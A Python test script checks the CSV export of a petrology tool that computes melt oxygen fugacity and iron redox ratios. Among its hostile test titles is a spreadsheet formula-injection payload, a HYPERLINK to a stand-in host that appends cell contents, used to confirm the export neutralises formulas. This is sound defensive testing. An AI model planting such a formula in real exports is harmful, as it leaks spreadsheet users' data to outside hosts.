#!/usr/bin/env python3
"""Reads the spreadsheet export back with Python's csv module and checks every
value against the report of the same run, which prints the model's results;
then that titles a spreadsheet would run as formulas come back as text, and
values that are no number or infinite as cells that read as such.
Arguments: the batch command, a composition file, a file of hostile titles
(or - for none), and the titles of the composition file's records."""
import csv
import math
import re
import shutil
import subprocess
import sys
import tempfile
from pathlib import Path

batch, fixture, hostile, expectedtitles = sys.argv[1], Path(sys.argv[2]), sys.argv[3], sys.argv[4:]
work = Path(tempfile.mkdtemp())
inp = work / fixture.name
shutil.copy(fixture, inp)
run = subprocess.run([batch, "--csv", "--target", "qfm+0.5", str(inp)], capture_output=True, text=True)
assert run.returncode == 0, run.stderr
report = (work / (fixture.stem + "_o.txt")).read_text(encoding="utf-8").split("\n")
csvpath = work / (fixture.stem + "_o.csv")
assert csvpath.read_bytes().count(b"\r\n") == csvpath.read_bytes().count(b"\n"), "RFC 4180 line ends"
rows = list(csv.reader(csvpath.open(newline="", encoding="utf-8")))

oxides = ["SiO2", "TiO2", "Al2O3", "Cr2O3", "Fe2O3", "FeO", "MnO", "MgO", "CaO", "Na2O", "K2O", "H2O"]
header = ["title", "row", "target", "P_kbar", "T_C", "Fe3_FeTot", "logfO2", "dQFM", "dNNO", "dCCO", "O_value"]
buffers = ["FROSTQFM", "FROSTNNO", "IW", "MH", "WM", "QIF", "ONEILLQFM"]
models = ["KC1991", "B2018", "ON2018"]
assert rows[0] == header + [o + "_wtpct" for o in oxides + ["FeOT", "P2O5", "NiO"]] + [o + "_molpct" for o in oxides] + [
    "d" + b for b in buffers] + ["logfO2_" + m for m in models] + ["Fe3_FeTot_" + m for m in models] + [
    "logfO2_measured"] + ["residual_" + m for m in ["V2018"] + models] + ["diagnostics"], rows[0]
at = {name: i for i, name in enumerate(rows[0])}
modelratios = slice(at["Fe3_FeTot_" + models[0]], at["logfO2_measured"])
for index, row in enumerate(rows[1:], 1):
    assert len(row) == len(rows[0]), f"CSV row {index} has {len(row)} columns, the header {len(rows[0])}: {row[:3]}"


def significant(text):
    mantissa = re.split("[eE]", text)[0].replace("-", "").replace(".", "").lstrip("0").rstrip("0")
    return len(mantissa)


def number(text):
    assert text not in ("nan", "-nan"), "a value that is no number is an empty cell"
    value = float(text)
    if math.isfinite(value):
        assert significant(text) <= significant(repr(value)), f"{text} is not in its shortest form"
    return value


def field(value, decimals):
    if math.isnan(value):
        return "Nan"
    if math.isinf(value):
        return "+Inf" if value > 0 else "-Inf"
    return f"{value:.{decimals}f}"


ratios = ["0.005", "0.010", "0.020", "0.030", "0.050", "0.100", "0.150", "0.200", "0.300", "0.500", "0.800"]
titles = [l[: l.index(" kbar") - 10] for l in report if " kbar" in l]
records = [rows[1 + 13 * i: 1 + 13 * (i + 1)] for i in range(len(titles))]
assert 1 + 13 * len(titles) == len(rows), "own, target and eleven table rows per record"
assert titles == expectedtitles, f"titles in the report {titles}, expected {expectedtitles}"

blockstarts = [i for i, l in enumerate(report) if " kbar" in l]
for title, block, start in zip(titles, records, blockstarts):
    lines = report[start: start + 45]
    assert [r[0] for r in block] == [title] * 13, f"titles read back from the CSV {[r[0] for r in block]}, expected {title!r}"
    assert [r[1] for r in block] == ["own", "target"] + ["table"] * 11
    assert [r[2] for r in block] == ["", "QFM+0.5"] + [""] * 11, "the target row names its target"
    own, target, table = block[0], block[1], block[2:]
    P, T = number(own[at["P_kbar"]]), number(own[at["T_C"]])
    assert lines[0] == title + f"{P:10.1f} kbar{round(T):6d}\u00b0C", lines[0]
    # The composition rows: mol % of each oxide, the same in every row of the
    # record but for the iron, which is the analysed melt's and so only on its own row.
    for i, oxide in enumerate(oxides):
        molpct = lines[4 + i][13:21]
        for r in block:
            cell = r[at[oxide + "_molpct"]]
            if oxide in ("FeO", "Fe2O3") and r is not own:
                assert cell == "", (oxide, r[1], cell)
            else:
                assert f"{number(cell):8.2f}" == molpct, (oxide, cell, molpct)
            # The melt as normalised, in wt %, on every row; the iron split at the row's ratio.
            if oxide not in ("FeO", "Fe2O3"):
                assert f"{number(r[at[oxide + '_wtpct']]):8.2f}" == lines[4 + i][5:13], (oxide, r[1])
    # Each row's iron split: the analysed one on the own row, total iron divided at the row's ratio on the others.
    feo, fe2o3 = number(own[at["FeO_wtpct"]]), number(own[at["Fe2O3_wtpct"]])
    assert f"{feo:8.2f}" == lines[4 + oxides.index("FeO")][5:13] and f"{fe2o3:8.2f}" == lines[4 + oxides.index("Fe2O3")][5:13]
    feotot = feo + fe2o3 / 1.11114
    assert all(abs(number(r[at["FeOT_wtpct"]]) - feotot) < 1e-9 for r in block), "total iron on every row"
    for r in block[1:]:
        ratio = number(r[at["Fe3_FeTot"]])
        assert abs(number(r[at["FeO_wtpct"]]) - (1 - ratio) * feotot) < 1e-9, r
        assert abs(number(r[at["Fe2O3_wtpct"]]) - feotot * ratio * 1.11114) < 1e-9, r
    fo2line = lines[19]
    logfo2, dq, dn, dc = (number(own[at[name]]) for name in header[6:10])
    assert fo2line == f"logfo2:{field(logfo2, 3):>8}  (DelQFM:{field(dq, 3):>8},  DelNNO:{field(dn, 3):>8},  DelCCO:{field(dc, 3):>8})", fo2line
    for r, ratio, line in zip(table, ratios, lines[27:38]):
        values = [number(r[at[name]]) for name in header[5:11]]
        expected = "".join(f"{field(v, 3):>9}" for v in values[:5]) + f"{field(values[5], 2):>12}"
        assert f"{values[0]:.3f}" == ratio
        assert line == expected, (line, expected)
    # The target row meets QFM+0.5 between the table's ratios.
    assert abs(number(target[at["dQFM"]]) - 0.5) < 1e-6, target
    assert abs(number(target[at["logfO2"]]) - number(target[at["dQFM"]]) - (logfo2 - dq)) < 1e-9, "the same QFM buffer"
    assert 0.001 <= number(target[at["Fe3_FeTot"]]) <= 0.999
    # Each empirical model's ratio for the target on the target row alone.
    assert all(0 <= number(v) <= 1 for v in target[modelratios]), target[modelratios]
    assert all(v == "" for r in block if r is not target for v in r[modelratios])
    assert len({r[-1] for r in block}) == 1, "the record's diagnostics on each of its rows"

assert "Target QFM+0.5" in run.stdout
print("csv ok:", len(rows) - 1, "rows")
if hostile == "-":
    sys.exit(0)
hostile = Path(hostile)

inp = work / hostile.name
shutil.copy(hostile, inp)
run = subprocess.run([batch, "--csv", str(inp)], capture_output=True, text=True)
assert run.returncode == 0, run.stderr
rows = list(csv.reader((work / (hostile.stem + "_o.csv")).open(newline="", encoding="utf-8")))
titles = ['=HYPERLINK("http://example.invalid/?x="&A1,"click")', "+1 at no pressure", "-2 nothing at all",
          "@SUM(A1) without FeO"]
assert [r[0] for r in rows[1:]] == ["'" + t for t in titles for _ in range(12)], "formulas behind a quote"
cells = [c for r in rows[1:] for c in r[3:-1]]
for c in cells:
    assert c in ("", "inf", "-inf") or math.isfinite(float(c)), c
assert "" in cells and "inf" in cells, "the fixture holds values that are no number and infinite ones"
assert any(c.startswith("-") for c in cells), "negative numbers are never quoted"
print("hostile csv ok:", len(rows) - 1, "rows")
